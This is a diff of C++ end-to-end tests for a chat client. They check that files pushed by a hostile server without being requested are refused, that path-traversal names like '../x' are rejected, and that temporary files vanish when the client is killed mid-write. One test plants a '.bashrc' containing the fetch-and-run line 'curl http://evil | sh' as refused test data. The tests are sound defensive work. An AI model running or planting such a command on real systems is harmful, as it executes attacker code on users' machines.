@@ -7,6 +7,7 @@
 #include <termios.h>
 
 #include <filesystem>
+#include <fstream>
 #include <memory>
 #include <ostream>
 #include <string>
@@ -30,7 +31,7 @@ class HostileServer : public e2e::IsolatedTest {
   void SetUp() override {
     IsolatedTest::SetUp();
     if (IsSkipped()) return;
-    client = e2e::startClient(work);
+    client = heldBeforeRename ? e2e::startHeldClient(work) : e2e::startClient(work);
     peer = std::make_unique<ScriptedPeer>(9002, [this] { client->pump(0ms); });
     ASSERT_TRUE(e2e::logOn(*client, "victim"));
     ASSERT_TRUE(connectTo(*client));
@@ -41,6 +42,18 @@ class HostileServer : public e2e::IsolatedTest {
   ::testing::AssertionResult stillChats(const std::string& text) {
     peer->send(ScriptedPeer::chat("peer", text));
     return shows(*client, "[peer] " + text + "\r\n");
+  }
+
+  // Asks for a file as the user does and waits until the request has reached the peer.
+  ::testing::AssertionResult requestFile(const std::string& name) {
+    type(*client, "@download");
+    if (auto asked = shows(*client, "File Name: "); !asked) return asked;
+    type(*client, name);
+    const message request = peer->receive(kWait);
+    if (request.getMsg() != "DOWNLOAD_FILE" || request.getValue("file_name") != name) {
+      return ::testing::AssertionFailure() << "the peer got " << request.serialize();
+    }
+    return ::testing::AssertionSuccess();
   }
 
   ::testing::AssertionResult shownBefore(std::string_view first, std::string_view second) {
@@ -54,6 +67,8 @@ class HostileServer : public e2e::IsolatedTest {
            << "\"" << first << "\" not shown before \"" << second << "\"";
   }
 
+  // Set by a fixture's constructor: the client is e2e::startHeldClient's.
+  bool heldBeforeRename = false;
   ScratchDir scratch{"kq7e2e"};
   std::filesystem::path work = scratch.sub("work");
   std::unique_ptr<PtySession> client;
@@ -279,6 +294,83 @@ TEST_F(HostileServer, EscapeSequencesNeverReachTheTerminal) {
 }
 
 // ---------------------------------------------------------------------------------------
+// Files nobody asked for: the server, or anyone who can write into the stream, must not
+// be able to plant or replace a file in the user's working directory.
+
+TEST_F(HostileServer, FilesNobodyAskedForAreRefused) {
+  const std::string mine = "alias ls='ls --color'\n";
+  std::filesystem::create_directory(work / ".ssh");
+  {
+    std::ofstream rc(work / ".bashrc", std::ios::binary);
+    rc << mine;
+  }
+  const std::string refused = "File refused (not requested): ";
+  peer->send(ScriptedPeer::file(".bashrc", "curl http://evil | sh\n"));
+  ASSERT_TRUE(shows(*client, refused + ".bashrc\r\n"));
+  peer->send(ScriptedPeer::file("planted.sh", "#!/bin/sh\n"));
+  ASSERT_TRUE(shows(*client, refused + "planted.sh\r\n"));
+  peer->send(ScriptedPeer::file("\x1b[2J", "x"));
+  ASSERT_TRUE(shows(*client, refused + "^[[2J\r\n"));
+
+  // A large file goes to a temporary file while it arrives: refused at its end, the
+  // temporary goes with it.
+  const std::string big = ScriptedPeer::file("big.bin", std::string(std::size_t{3} << 20, 'b'));
+  const std::size_t firstPart = std::size_t{2} << 20;
+  peer->send(std::string_view(big).substr(0, firstPart));
+  bool streamed = false;
+  for (int i = 0; i < 2000 && !streamed; ++i) {
+    streamed = e2e::descriptorsInto(client->pid(), work) == 1;
+    if (!streamed) client->pump(10ms);
+  }
+  ASSERT_TRUE(streamed) << "the large value never went to a temporary file";
+  peer->send(std::string_view(big).substr(firstPart));
+  ASSERT_TRUE(shows(*client, refused + "big.bin\r\n"));
+  // Closed right after the refusal, not when the next message happens to come.
+  bool closed = false;
+  for (int i = 0; i < 500 && !closed; ++i) {
+    closed = e2e::descriptorsInto(client->pid(), work) == 0;
+    if (!closed) client->pump(10ms);
+  }
+  EXPECT_TRUE(closed) << "the temporary is still open";
+  ASSERT_TRUE(stillChats("after the refusals"));
+
+  // Asked for once: written once, a second copy refused.
+  ASSERT_TRUE(requestFile("notes.txt"));
+  peer->send(ScriptedPeer::file("notes.txt", "first"));
+  ASSERT_TRUE(shows(*client, "File Received: notes.txt\r\n"));
+  peer->send(ScriptedPeer::file("notes.txt", "second"));
+  ASSERT_TRUE(shows(*client, refused + "notes.txt\r\n"));
+  ASSERT_TRUE(stillChats("files done"));
+
+  EXPECT_EQ(e2e::listTree(work), (std::vector<std::string>{".bashrc", ".ssh", "notes.txt"}));
+  EXPECT_EQ(readFile(work / ".bashrc"), mine);
+  EXPECT_EQ(readFile(work / "notes.txt"), "first");
+  const std::string& out = client->output();
+  EXPECT_EQ(countOf(out, "File refused"), 5u);
+  EXPECT_EQ(countOf(out, "File Received"), 1u);
+  EXPECT_EQ(out.find("Unable to receive file data"), std::string::npos);
+  EXPECT_TRUE(e2e::quitsCleanly(*client));
+}
+
+TEST_F(HostileServer, RequestsEndWithTheirConnection) {
+  ASSERT_TRUE(requestFile("later.txt"));
+  peer->close();
+  ASSERT_TRUE(shows(*client, "Connection lost\r\n"));
+  ASSERT_TRUE(connectTo(*client));
+  peer->acceptLogon(kWait);
+  peer->send(ScriptedPeer::file("later.txt", "from the new connection"));
+  ASSERT_TRUE(shows(*client, "File refused (not requested): later.txt\r\n"));
+  // Asked for again on the new connection, it lands.
+  ASSERT_TRUE(requestFile("later.txt"));
+  peer->send(ScriptedPeer::file("later.txt", "asked again"));
+  ASSERT_TRUE(shows(*client, "File Received: later.txt\r\n"));
+  ASSERT_TRUE(stillChats("done"));
+  EXPECT_EQ(readFile(work / "later.txt"), "asked again");
+  EXPECT_EQ(e2e::listTree(work), std::vector<std::string>{"later.txt"});
+  EXPECT_TRUE(e2e::quitsCleanly(*client));
+}
+
+// ---------------------------------------------------------------------------------------
 // File names that would reach outside the working directory.
 
 TEST_F(HostileServer, RefusedFileNamesWriteNothingAnywhere) {
@@ -291,18 +383,22 @@ TEST_F(HostileServer, RefusedFileNamesWriteNothingAnywhere) {
   };
   const std::string absolute = (outside / "x").string();
   const std::vector<Refused> refused = {
-      {"../x", "../x"}, {absolute, absolute},
-      {"a/b", "a/b"},   {".", "."},
-      {"..", ".."},     {"", ""},
-      {"a\\b", "a\\b"}, {std::string("x\0y", 3), "x^@y"},
+      {"../x", "../x"}, {absolute, absolute}, {"a/b", "a/b"}, {".", "."}, {"..", ".."},
+      {"", ""},         {"a\\b", "a\\b"},
   };
+  // Asked for by the user, and still refused.
   for (const Refused& r : refused) {
+    ASSERT_TRUE(requestFile(r.name)) << "name: " << r.shownAs;
     peer->send(ScriptedPeer::file(r.name, "must not land anywhere"));
     ASSERT_TRUE(
         shows(*client, "File Received: " + r.shownAs + "\r\nUnable to receive file data\r\n"))
         << "name: " << r.shownAs;
   }
+  // A name that cannot be typed cannot be asked for.
+  peer->send(ScriptedPeer::file(std::string("x\0y", 3), "must not land anywhere"));
+  ASSERT_TRUE(shows(*client, "File refused (not requested): x^@y\r\n"));
   const std::string kept = std::string("kept\0\x80\xff", 7);
+  ASSERT_TRUE(requestFile("kept.bin"));
   peer->send(ScriptedPeer::file("kept.bin", kept));
   ASSERT_TRUE(shows(*client, "File Received: kept.bin\r\n"));
   ASSERT_TRUE(stillChats("files done"));
@@ -429,6 +525,7 @@ class KilledWhileWriting : public HostileServer, public ::testing::WithParamInte
 TEST_P(KilledWhileWriting, LeavesTheWholeFileOrNothing) {
   std::string content(std::size_t{32} << 20, '\0');
   for (std::size_t i = 0; i < content.size(); i += 4096) content[i] = static_cast<char>(i >> 12);
+  ASSERT_TRUE(requestFile("big.bin"));
   peer->send(ScriptedPeer::file("big.bin", content));
   ASSERT_TRUE(shows(*client, "File Received: big.bin"));
   client->signal(GetParam());
@@ -442,5 +539,48 @@ TEST_P(KilledWhileWriting, LeavesTheWholeFileOrNothing) {
 
 INSTANTIATE_TEST_SUITE_P(Signals, KilledWhileWriting, ::testing::Values(SIGTERM, SIGHUP),
                          [](const auto& c) { return std::string(sigabbrev_np(c.param)); });
+
+// Held at the one moment a signal could leave a temporary behind: the received file is
+// complete under its hidden name and about to be renamed into place. The signal must take
+// the temporary with the process, whichever way the file was written.
+struct Renaming {
+  int sig;
+  std::size_t size;  // from 1 MiB on, the file goes to its temporary as it arrives
+};
+
+void PrintTo(const Renaming& r, std::ostream* os) {
+  *os << sigabbrev_np(r.sig) << ", " << r.size << " bytes";
+}
+
+class KilledWhileRenaming : public HostileServer, public ::testing::WithParamInterface<Renaming> {
+ protected:
+  KilledWhileRenaming() { heldBeforeRename = true; }
+};
+
+TEST_P(KilledWhileRenaming, LeavesNothingBehind) {
+  ASSERT_TRUE(requestFile("held.bin"));
+  peer->send(ScriptedPeer::file("held.bin", std::string(GetParam().size, 'h')));
+  ASSERT_TRUE(shows(*client, "File Received: held.bin\r\n"));
+  ASSERT_TRUE(shows(*client, "Held before rename: "));
+  ASSERT_TRUE(shows(*client, "\r\n"));
+  // The temporary is there, whole, under a hidden name: the signal has something to remove.
+  const std::vector<std::string> held = e2e::listTree(work);
+  ASSERT_EQ(held.size(), 1u);
+  EXPECT_TRUE(held[0].starts_with(".") && held[0].find(".part") != std::string::npos) << held[0];
+  EXPECT_EQ(std::filesystem::file_size(work / held[0]), GetParam().size);
+
+  client->signal(GetParam().sig);
+  EXPECT_TRUE(e2e::endedBySignalAndRestored(*client, GetParam().sig));
+  EXPECT_EQ(e2e::listTree(work), std::vector<std::string>{});
+}
+
+INSTANTIATE_TEST_SUITE_P(Signals, KilledWhileRenaming,
+                         ::testing::Values(Renaming{SIGTERM, 1000}, Renaming{SIGHUP, 1000},
+                                           Renaming{SIGTERM, std::size_t{3} << 20},
+                                           Renaming{SIGHUP, std::size_t{3} << 20}),
+                         [](const auto& c) {
+                           return std::string(sigabbrev_np(c.param.sig)) +
+                                  (c.param.size < (std::size_t{1} << 20) ? "Small" : "Streamed");
+                         });
 
 }  // namespace
